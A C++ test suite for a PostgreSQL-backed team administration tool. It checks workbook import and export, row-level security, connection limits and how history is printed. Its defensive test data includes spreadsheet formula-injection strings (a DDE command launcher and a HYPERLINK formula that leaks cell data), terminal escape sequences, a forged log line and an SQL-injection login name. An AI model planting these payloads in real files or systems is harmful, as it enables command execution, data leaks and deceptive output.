// The administrator's side of a team's server, against a real cluster: the
// schema, import and export, agents, row-level security and bad input.
#include "codes/rows/customerrows.h"
#include "codes/team/pgconnection.h"
#include "codes/team/teamadmin.h"
#include "codes/team/teamschema.h"
#include "tests/harness/pgcluster.h"
#include "tests/harness/testutil.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTextStream>
#include <gtest/gtest.h>
#include <map>
#include <vector>

using testutil::runPython;
using testutil::runPythonCode;

namespace {

class TeamAdminTest : public ::testing::Test
{
protected:
  static void SetUpTestSuite() { cluster = new PgCluster; }
  static void TearDownTestSuite()
  {
    delete cluster;
    cluster = nullptr;
  }
  void SetUp() override
  {
    // Each test starts from an empty database.
    cluster->superuserSql(QStringLiteral("DROP DATABASE IF EXISTS velinde WITH (FORCE);"
                                         "CREATE DATABASE velinde OWNER velinde_admin;"));
    admin = std::make_unique<PgConnection>(cluster->uri(), QString::fromLatin1(PgCluster::kAdminPassword));
    teamschema::initialize(*admin);
  }

  QString workbook(const QString &rows, const QString &name = QStringLiteral("in.xlsx"))
  {
    const QString path = dir.filePath(name);
    runPythonCode(QStringLiteral("import sys, openpyxl\nwb = openpyxl.Workbook()\nws = wb.active\n"
                                 "for r in %1: ws.append(r)\nwb.save(sys.argv[1])\n")
                      .arg(rows),
                  {path});
    return path;
  }
  QJsonObject cells(const QString &path)
  {
    return QJsonDocument::fromJson(runPython(QStringLiteral("dump.py"), {path})).object()["cells"].toObject();
  }
  // What Excel reads: openpyxl's cells with the "_xHHHH_" escapes decoded.
  QJsonObject decodedCells(const QString &path, const QString &sheet = QString())
  {
    QStringList args{QStringLiteral("--decoded")};
    if (!sheet.isEmpty())
      args << QStringLiteral("--sheet") << sheet;
    return QJsonDocument::fromJson(runPython(QStringLiteral("dump.py"), args << path)).object()["cells"].toObject();
  }
  // The active sheet as LibreOffice converts it to CSV, as rows of texts.
  QJsonArray libreOfficeRows(const QString &path)
  {
    const QByteArray json = runPythonCode(
        QStringLiteral("import csv, json, os, subprocess, sys, tempfile\nd = tempfile.mkdtemp()\n"
                       "env = dict(os.environ, HOME=d)\n"
                       "subprocess.run(['soffice', '--headless', '--norestore', '--convert-to', "
                       "'csv:Text - txt - csv (StarCalc):44,34,76', '--outdir', d, sys.argv[1]], check=True, "
                       "capture_output=True, env=env)\n"
                       "name = os.path.splitext(os.path.basename(sys.argv[1]))[0] + '.csv'\n"
                       "with open(os.path.join(d, name), encoding='utf-8', newline='') as f:\n"
                       "    sys.stdout.write(json.dumps(list(csv.reader(f))))\n"),
        {path});
    return QJsonDocument::fromJson(json).array();
  }
  // The values of a team, by chat name and then label.
  std::map<QString, std::map<QString, QString>> teamValues(const QString &team)
  {
    std::map<QString, std::map<QString, QString>> values;
    const PgResult r = admin->exec("SELECT c.chat_name, coalesce(l.text, ''), v.value FROM velinde.cell v "
                                   "JOIN velinde.customer c ON c.id = v.customer_id JOIN velinde.team t ON t.id = c.team_id "
                                   "LEFT JOIN velinde.label l ON l.team_id = t.id AND l.position = v.position WHERE t.name = $1",
                                   {team});
    for (int i = 0; i < r.rows(); ++i)
      values[r.text(i, 0)][r.text(i, 1)] = r.text(i, 2);
    return values;
  }
  std::unique_ptr<PgConnection> agent(const QString &login, const QString &team)
  {
    teamadmin::addAgent(*admin, login, QStringLiteral("pw-") + login, team);
    return std::make_unique<PgConnection>(cluster->uri(login), QStringLiteral("pw-") + login);
  }
  QString one(PgConnection &db, const char *sql, const QStringList &params = {})
  {
    const PgResult r = db.exec(sql, params);
    return r.rows() ? r.text(0, 0) : QStringLiteral("<none>");
  }

  static PgCluster *cluster;
  QTemporaryDir dir;
  std::unique_ptr<PgConnection> admin;
};
PgCluster *TeamAdminTest::cluster = nullptr;

// Values that splice badly into SQL, COPY or a LIKE pattern.
const QString kAwkward = QStringLiteral("O'Brien \"q\" \\ back\\slash %_ 100% \t tab\nline 😀");

TEST_F(TeamAdminTest, InitIsVersionedAndCanRunAgainByAnAdministratorWhoIsNoSuperuser)
{
  EXPECT_EQ(cluster->superuserSql("SELECT rolsuper FROM pg_roles WHERE rolname = 'velinde_admin'"), "f");
  EXPECT_EQ(teamschema::installedVersion(*admin), teamschema::kVersion);
  teamschema::initialize(*admin);
  EXPECT_EQ(teamschema::installedVersion(*admin), teamschema::kVersion);
  admin->exec("UPDATE velinde.meta SET value = '0' WHERE key = 'schema_version'");
  EXPECT_THROW(teamschema::requireCurrent(*admin), PgError);
}

TEST_F(TeamAdminTest, ImportThenExportGivesTheWorkbookBackAsTextThatOpenpyxlAndLibreOfficeRead)
{
  const QString long200 = QString(200, QChar(0x5b57));
  const QString in = workbook(
      QStringLiteral("[['微信','备注','电话'], ['张三','#红色 老客户', 13800138000], "
                     "[%1, %2, None], ['李四'], ['张三', 'lower duplicate', 'x']]")
          .arg(QStringLiteral("'''") + kAwkward + QStringLiteral("'''"), QStringLiteral("'") + long200 + QStringLiteral("'")));
  const teamadmin::ImportResult result = teamadmin::importWorkbook(*admin, in, QStringLiteral("北京"));
  EXPECT_EQ(result.customers, 4);
  EXPECT_EQ(result.added, 3) << "the lower of two rows of one name is not a customer of its own";

  const QString out = dir.filePath("out.xlsx");
  EXPECT_EQ(teamadmin::exportWorkbook(*admin, out, QStringLiteral("北京")).customers, 3);
  const QJsonObject c = cells(out);
  EXPECT_EQ(c["A1"].toArray()[1].toString(), "微信");
  EXPECT_EQ(c["B2"].toArray()[1].toString(), "#红色 老客户");
  EXPECT_EQ(c["C2"].toArray(), QJsonArray({"s", "13800138000"})) << "a number is written as text";
  EXPECT_EQ(c["A3"].toArray()[1].toString(), kAwkward);
  EXPECT_EQ(c["B3"].toArray()[1].toString(), long200);
  EXPECT_EQ(c["A4"].toArray()[1].toString(), "李四");
  EXPECT_FALSE(c.contains("A5"));

  // LibreOffice reads the same.
  const QByteArray csv = runPythonCode(
      QStringLiteral("import subprocess, sys, os, tempfile\nd = tempfile.mkdtemp()\n"
                     "env = dict(os.environ, HOME=d)\n"
                     "subprocess.run(['soffice', '--headless', '--norestore', '--convert-to', 'csv:Text - txt - csv (StarCalc):44,34,76',"
                     " '--outdir', d, sys.argv[1]], check=True, capture_output=True, env=env)\n"
                     "sys.stdout.write(open(os.path.join(d, 'out.csv'), encoding='utf-8').read())\n"),
      {out});
  EXPECT_TRUE(csv.startsWith("微信,备注,电话\n张三,#红色 老客户,13800138000\n")) << csv.toStdString();
}

TEST_F(TeamAdminTest, EveryValueIsExportedAsTheTextAnAgentWroteAndImportedBackWhole)
{
  // Values as an agent may write them with any client: what a spreadsheet
  // would take for a formula, a number, a boolean or an error, characters XML
  // cannot carry, and text longer than a cell holds.
  const QString longValue = QString(32766, QLatin1Char('y')) + QStringLiteral("😀") + QString(7000, QChar(0x5b57));
  const QStringList values = {
      QStringLiteral("=HYPERLINK(\"http://x?\"&A4,\"open\")"),
      QStringLiteral("=cmd|' /C calc'!A0"),
      QStringLiteral("+1"),
      QStringLiteral("-1"),
      QStringLiteral("@SUM(1)"),
      QStringLiteral("#N/A"),
      QStringLiteral("TRUE"),
      QStringLiteral("0012"),
      QStringLiteral("1e5"),
      QStringLiteral("2024-01-02"),
      QStringLiteral("a\x01"
                     "b"),
      QStringLiteral("\x1b[31mred"),
      QStringLiteral("del\x7f"),
      QStringLiteral("_x0041_ literal"),
      QStringLiteral("😀 emoji"),
      QStringLiteral("  blanks around  "),
      QStringLiteral("line\r\nbreak\ttab"),
      longValue,
  };
  teamadmin::importWorkbook(*admin, workbook("[['微信','备注']]"), "甲");
  const QString team = one(*admin, "SELECT id FROM velinde.team WHERE name = '甲'");
  admin->exec("UPDATE velinde.label SET text = '=1+1' WHERE team_id = $1 AND position = 2", {team});
  for (int i = 0; i < values.size(); ++i) {
    const QString customer = one(*admin, "INSERT INTO velinde.customer (team_id, chat_name) VALUES ($1, $2) RETURNING id",
                                 {team, i == 0 ? QStringLiteral("=HYPERLINK(\"x\")") : QStringLiteral("客户%1").arg(i)});
    admin->exec("INSERT INTO velinde.cell (customer_id, position, value) VALUES ($1, 2, $2)", {customer, values.at(i)});
  }
  const auto written = teamValues("甲");
  ASSERT_EQ(written.size(), static_cast<size_t>(values.size()));

  const QString out = dir.filePath("out.xlsx");
  const teamadmin::ExportResult result = teamadmin::exportWorkbook(*admin, out, "甲");
  EXPECT_EQ(result.customers, values.size());
  EXPECT_EQ(result.tooLong, 1);

  // Every cell is text, and reads as what was written (a long value as its start).
  const QJsonObject c = decodedCells(out);
  EXPECT_EQ(c["A1"].toArray(), QJsonArray({"s", "微信"}));
  EXPECT_EQ(c["B1"].toArray(), QJsonArray({"s", "=1+1"}));
  EXPECT_EQ(c["A2"].toArray(), QJsonArray({"s", "=HYPERLINK(\"x\")"}));
  for (int i = 0; i < values.size(); ++i) {
    const QString at = QStringLiteral("B%1").arg(i + 2);
    SCOPED_TRACE(at.toStdString());
    EXPECT_EQ(c[at].toArray().at(0).toString(), "s");
    const QString start = values.at(i).size() > 32767 ? values.at(i).left(32766) : values.at(i);
    EXPECT_EQ(c[at].toArray().at(1).toString(), start);
  }
  // The long value stands whole on the second sheet, beside its address.
  const QJsonObject whole = decodedCells(out, QStringLiteral("超长内容"));
  const int longRow = static_cast<int>(values.indexOf(longValue)) + 2;
  EXPECT_EQ(whole["A2"].toArray().at(1).toString(), QStringLiteral("B%1").arg(longRow));
  EXPECT_EQ(whole["B2"].toArray().at(1).toString() + whole["C2"].toArray().at(1).toString(), longValue);
  EXPECT_FALSE(whole.contains("D2"));

  // LibreOffice shows the texts, not what they would compute.
  const QJsonArray rows = libreOfficeRows(out);
  ASSERT_EQ(rows.size(), values.size() + 1);
  EXPECT_EQ(rows.at(0).toArray(), QJsonArray({"微信", "=1+1"}));
  EXPECT_EQ(rows.at(1).toArray().at(0).toString(), "=HYPERLINK(\"x\")");
  for (int i = 0; i < values.size(); ++i) {
    SCOPED_TRACE(i);
    const QString shown = rows.at(i + 1).toArray().at(1).toString();
    if (values.at(i).size() > 32767)
      EXPECT_TRUE(longValue.startsWith(shown) && shown.size() > 30000);
    else // its CSV ends a line within a cell with LF alone
      EXPECT_EQ(shown, QString(values.at(i)).replace(QStringLiteral("\r\n"), QStringLiteral("\n")));
  }

  // Imported into another team and exported again, every value is the same.
  teamadmin::importWorkbook(*admin, out, "乙");
  EXPECT_EQ(teamValues("乙"), written);
  EXPECT_EQ(one(*admin, "SELECT text FROM velinde.label l JOIN velinde.team t ON t.id = l.team_id "
                        "WHERE t.name = '乙' AND position = 2"),
            "=1+1");
  const QString again = dir.filePath("again.xlsx");
  EXPECT_EQ(teamadmin::exportWorkbook(*admin, again, "乙").tooLong, 1);
  EXPECT_EQ(decodedCells(again), c);
  EXPECT_EQ(decodedCells(again, QStringLiteral("超长内容")), whole);
}

TEST_F(TeamAdminTest, AWholeValueIsTakenOnlyWhileItsCellStillHoldsItsStart)
{
  const QString longValue = QString(40000, QLatin1Char('x'));
  teamadmin::importWorkbook(*admin, workbook("[['微信','备注'], ['张三', 'a'], ['李四', 'b']]"), "t");
  admin->exec("UPDATE velinde.cell SET value = $1", {longValue});
  const QString out = dir.filePath("out.xlsx");
  EXPECT_EQ(teamadmin::exportWorkbook(*admin, out, "t").tooLong, 2);
  // Someone edits 李四's note in a spreadsheet program before the import.
  runPythonCode(QStringLiteral("import sys, openpyxl\nwb = openpyxl.load_workbook(sys.argv[1])\n"
                               "wb.active['B3'] = 'edited'\nwb.save(sys.argv[1])\n"),
                {out});
  teamadmin::importWorkbook(*admin, out, "u");
  EXPECT_EQ(teamValues("u"),
            (std::map<QString, std::map<QString, QString>>{{"张三", {{"备注", longValue}}}, {"李四", {{"备注", "edited"}}}}));
}

TEST_F(TeamAdminTest, ImportAgainUpdatesByChatNameWithoutDuplicatesAndKeepsWhatItReplaced)
{
  teamadmin::importWorkbook(*admin, workbook("[['微信','备注'], ['张三','旧'], ['李四','x']]"), "t");
  const teamadmin::ImportResult again = teamadmin::importWorkbook(
      *admin, workbook("[['微信','备注'], ['张三','新'], ['王五','y'], ['李四','x']]"), "t");
  EXPECT_EQ(again.added, 1);
  EXPECT_EQ(again.changed, 2) << "张三's note and 王五's";
  EXPECT_EQ(one(*admin, "SELECT count(*) FROM velinde.customer"), "3");
  EXPECT_EQ(one(*admin, "SELECT value FROM velinde.history"), "旧");
  QString printed;
  QTextStream out(&printed);
  EXPECT_EQ(teamadmin::printHistory(*admin, "张三", QString(), out), 1);
  out.flush();
  EXPECT_TRUE(printed.contains("备注\t新")) << printed.toStdString();
  EXPECT_TRUE(printed.contains("备注\t旧\tvelinde_admin")) << printed.toStdString();
}

TEST_F(TeamAdminTest, TheHistoryPrintsEveryValueOnItsOwnLineWhateverAnAgentWroteIntoIt)
{
  teamadmin::importWorkbook(*admin, workbook("[['微信','备注'], ['张三','旧']]"), "t");
  auto a = agent("agent_a", "t");
  // A value that would forge a line of the history, one that would clear the
  // administrator's screen, and one that would show its end first.
  const QString forged = QStringLiteral("ok\n    备注\t老实的值\tvelinde_admin at 2024-01-01 00:00:00 +08");
  const QString screen = QStringLiteral("\x1b[2J\x1b]0;pwned\x07");
  const QString reversed = QStringLiteral("abc") + QChar(0x202e) + QStringLiteral("fed") + QChar(0x2028);
  for (const QString &value : {forged, screen, reversed})
    a->exec("UPDATE velinde.cell SET value = $1", {value});
  QString printed;
  QTextStream out(&printed);
  ASSERT_EQ(teamadmin::printHistory(*admin, "张三", QString(), out), 1);
  out.flush();
  const QStringList lines = printed.split(QLatin1Char('\n'), Qt::SkipEmptyParts);
  // The customer, "now:", its one value, "replaced:" and three replaced values.
  ASSERT_EQ(lines.size(), 7) << printed.toStdString();
  EXPECT_TRUE(lines.at(2).startsWith(QStringLiteral("    备注\tabc\\u{202e}fed\\u{2028}\tagent_a at "))) << lines.at(2).toStdString();
  EXPECT_TRUE(lines.at(4).startsWith(QStringLiteral("    备注\t\\x1b[2J\\x1b]0;pwned\\x07\tagent_a at "))) << lines.at(4).toStdString();
  EXPECT_TRUE(
      lines.at(5).startsWith(QStringLiteral("    备注\tok\\n    备注\\t老实的值\\tvelinde_admin at 2024-01-01 00:00:00 +08\tagent_a at ")))
      << lines.at(5).toStdString();
  EXPECT_TRUE(lines.at(6).startsWith(QStringLiteral("    备注\t旧\tvelinde_admin at "))) << lines.at(6).toStdString();
  for (const QString &line : lines)
    for (const QChar c : line)
      EXPECT_TRUE(c == QLatin1Char('\t') || (c.unicode() >= 0x20 && c.unicode() != 0x7f)) << line.toStdString();
}

TEST_F(TeamAdminTest, ADamagedOrMissingWorkbookChangesNothingOnTheServer)
{
  teamadmin::importWorkbook(*admin, workbook("[['微信','备注'], ['张三','旧']]"), "t");
  const QString damaged = dir.filePath("damaged.xlsx");
  testutil::writeFile(damaged, "PK\x03\x04 not really a workbook");
  for (const QString &path : {damaged, dir.filePath("missing.xlsx")}) {
    EXPECT_THROW(teamadmin::importWorkbook(*admin, path, "t"), RowsError) << path.toStdString();
    EXPECT_EQ(one(*admin, "SELECT value FROM velinde.cell"), "旧");
  }
  EXPECT_FALSE(QFile::exists(dir.filePath("missing.xlsx")));
}

TEST_F(TeamAdminTest, ANulIsRefusedWithAClearErrorAndNothingIsStored)
{
  const QString withNul = QStringLiteral("a") + QChar(0) + QStringLiteral("b");
  try {
    admin->exec("INSERT INTO velinde.team (name) VALUES ($1)", {withNul});
    FAIL() << "a NUL was sent";
  } catch (const PgError &e) {
    EXPECT_EQ(e.failure(), PgFailure::BadInput);
    EXPECT_NE(std::string(e.what()).find("NUL"), std::string::npos);
  }
  EXPECT_THROW(teamadmin::addAgent(*admin, withNul, "pw", "t"), PgError);
  EXPECT_EQ(one(*admin, "SELECT count(*) FROM velinde.team"), "0");
}

TEST_F(TeamAdminTest, AnAgentSeesAndChangesOnlyItsOwnTeamsRowsWhateverItTries)
{
  teamadmin::importWorkbook(*admin, workbook("[['微信','备注'], ['甲客户','甲的']]"), "甲");
  teamadmin::importWorkbook(*admin, workbook("[['微信','备注'], ['乙客户','乙的']]"), "乙");
  auto a = agent("agent_a", "甲");
  auto b = agent(QStringLiteral("agent \"b\"'; DROP TABLE x; --"), "乙");
  teamadmin::addAgent(*admin, "agent_a", QString(), "乙"); // a is in both teams now
  cluster->superuserSql("SELECT 1");                       // the cluster still answers

  EXPECT_EQ(one(*b, "SELECT string_agg(chat_name, ',') FROM velinde.customer"), "乙客户");
  EXPECT_EQ(one(*b, "SELECT count(*) FROM velinde.cell"), "1");
  EXPECT_EQ(one(*b, "SELECT count(*) FROM velinde.team"), "1");
  EXPECT_EQ(one(*a, "SELECT count(*) FROM velinde.customer"), "2");
  const QString other = one(*admin, "SELECT id FROM velinde.customer WHERE chat_name = '甲客户'");
  const QString otherTeam = one(*admin, "SELECT id FROM velinde.team WHERE name = '甲'");
  EXPECT_EQ(b->exec("UPDATE velinde.cell SET value = 'x' WHERE customer_id = $1", {other}).affected(), 0);
  EXPECT_THROW(b->exec("INSERT INTO velinde.cell (customer_id, position, value) VALUES ($1, 3, 'x')", {other}), PgError);
  EXPECT_THROW(b->exec("INSERT INTO velinde.customer (team_id, chat_name) VALUES ($1, 'x')", {otherTeam}), PgError);
  EXPECT_THROW(b->exec("DELETE FROM velinde.history"), PgError);
  EXPECT_THROW(b->exec("UPDATE velinde.cell SET writer = 'someone'"), PgError);
  EXPECT_EQ(one(*admin, "SELECT value FROM velinde.cell WHERE customer_id = $1", {other}), "甲的");
  // And a login that exists but is no agent is not taken over.
  cluster->superuserSql("CREATE ROLE bystander LOGIN");
  EXPECT_THROW(teamadmin::addAgent(*admin, "bystander", "pw", "甲"), PgError);
}

TEST_F(TeamAdminTest, AnAgentHoldsAtMostItsConnectionLimitAndItsSessionsCarryTimeouts)
{
  teamadmin::importWorkbook(*admin, workbook("[['微信','备注'], ['张三','旧']]"), "t");
  teamadmin::addAgent(*admin, "agent_a", "pw-a", "t");
  EXPECT_EQ(cluster->superuserSql("SELECT rolconnlimit FROM pg_roles WHERE rolname = 'agent_a'"), "3");
  EXPECT_EQ(cluster->superuserSql("SELECT array_to_string(setconfig, ',') FROM pg_db_role_setting s "
                                  "JOIN pg_roles r ON r.oid = s.setrole WHERE r.rolname = 'agent_a' AND s.setdatabase = 0"),
            "statement_timeout=30s,idle_in_transaction_session_timeout=60s");

  std::vector<std::unique_ptr<PgConnection>> sessions;
  for (int i = 0; i < 3; ++i)
    sessions.push_back(std::make_unique<PgConnection>(cluster->uri("agent_a"), QStringLiteral("pw-a")));
  try {
    PgConnection fourth(cluster->uri("agent_a"), QStringLiteral("pw-a"));
    FAIL() << "a fourth connection was let in";
  } catch (const PgError &e) {
    EXPECT_NE(std::string(e.what()).find("too many connections"), std::string::npos) << e.what();
    EXPECT_EQ(e.failure(), PgFailure::Unreachable) << "a panel waits for a free slot, not for another password";
  }
  EXPECT_EQ(one(*sessions.front(), "SHOW statement_timeout"), "30s");
  EXPECT_EQ(one(*sessions.front(), "SHOW idle_in_transaction_session_timeout"), "1min");
  // The agent's limit holds nobody else back.
  EXPECT_NO_THROW(PgConnection(cluster->uri(), QString::fromLatin1(PgCluster::kAdminPassword)));

  // Adding the agent again sets the limit anew.
  sessions.clear();
  teamadmin::addAgent(*admin, "agent_a", QString(), "t", 5);
  EXPECT_EQ(cluster->superuserSql("SELECT rolconnlimit FROM pg_roles WHERE rolname = 'agent_a'"), "5");
  for (int i = 0; i < 5; ++i)
    sessions.push_back(std::make_unique<PgConnection>(cluster->uri("agent_a"), QStringLiteral("pw-a")));
  EXPECT_THROW(PgConnection(cluster->uri("agent_a"), QStringLiteral("pw-a")), PgError);
  EXPECT_THROW(teamadmin::addAgent(*admin, "agent_a", QString(), "t", 0), PgError);
}

} // namespace

namespace {

TEST(PgFailureTest, AFailureReadsAsWhatTheUserCanActOn)
{
  const struct
  {
    const char *message;
    const char *sqlState;
    PgFailure failure;
  } cases[] = {
      {"", "28P01", PgFailure::WrongLogin},
      {"", "42501", PgFailure::NotAllowed},
      {"", "3F000", PgFailure::NoSchema},
      {"", "57P01", PgFailure::Unreachable},
      {"", "22021", PgFailure::BadInput},
      {"connection to server at \"db\" failed: FATAL:  password authentication failed for user \"a\"", "", PgFailure::WrongLogin},
      {"connection to server at \"127.0.0.1\", port 1 failed: Connection refused", "", PgFailure::Unreachable},
      {"connection to server failed: FATAL:  the database system is starting up", "", PgFailure::Unreachable},
      {"connection to server failed: FATAL:  sorry, too many clients already", "", PgFailure::Unreachable},
      {"connection to server at \"127.0.0.1\", port 5432 failed: FATAL:  too many connections for role \"agent_a\"", "",
       PgFailure::Unreachable},
      {"root certificate file \"/root/.postgresql/root.crt\" does not exist", "", PgFailure::Untrusted},
      {"SSL error: certificate verify failed", "", PgFailure::Untrusted},
      {"server certificate for \"x\" does not match host name \"y\"", "", PgFailure::Untrusted},
      {"invalid connection option \"colour\"", "", PgFailure::BadInput},
      {"connection to server failed: FATAL:  database \"velinde\" does not exist", "", PgFailure::NoSchema},
  };
  for (const auto &c : cases)
    EXPECT_EQ(PgConnection::classify(QString::fromUtf8(c.message), QString::fromLatin1(c.sqlState)), c.failure)
        << c.message << " " << c.sqlState;
}

} // namespace
